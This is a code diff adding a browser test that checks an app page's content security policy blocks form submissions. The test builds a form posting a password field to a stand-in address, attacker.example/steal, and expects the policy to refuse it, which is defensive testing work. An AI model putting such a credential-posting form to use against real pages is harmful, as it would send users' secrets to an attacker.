@@ -157,4 +157,29 @@ describeWithChromium('the app page\'s content security policy', () => {
     expect(await bridgeAnswers()).toBe('answered');
   });
 
+  // Last: a submission the policy let through would take the page away.
+  it('submits no form to any address', async () => {
+    expect(policy).toContain("form-action 'none'");
+    const before = page.url();
+    const refused = await page.evaluate(async (timeout) => {
+      const violations: string[] = [];
+      document.addEventListener('securitypolicyviolation', (event) => violations.push(`${event.effectiveDirective} ${event.blockedURI}`));
+      const form = document.createElement('form');
+      form.action = 'https://attacker.example/steal';
+      form.method = 'post';
+      const field = document.createElement('input');
+      field.name = 'password';
+      field.value = 'secret';
+      form.append(field);
+      document.body.append(form);
+      form.submit();
+      const started = performance.now();
+      while (violations.length === 0 && performance.now() - started < timeout) await new Promise(requestAnimationFrame);
+      form.remove();
+      return violations;
+    }, scaled(10_000));
+    expect(refused).toEqual(['form-action https://attacker.example/steal']);
+    expect(page.url()).toBe(before);
+    expect(await bridgeAnswers()).toBe('answered');
+  });
 });
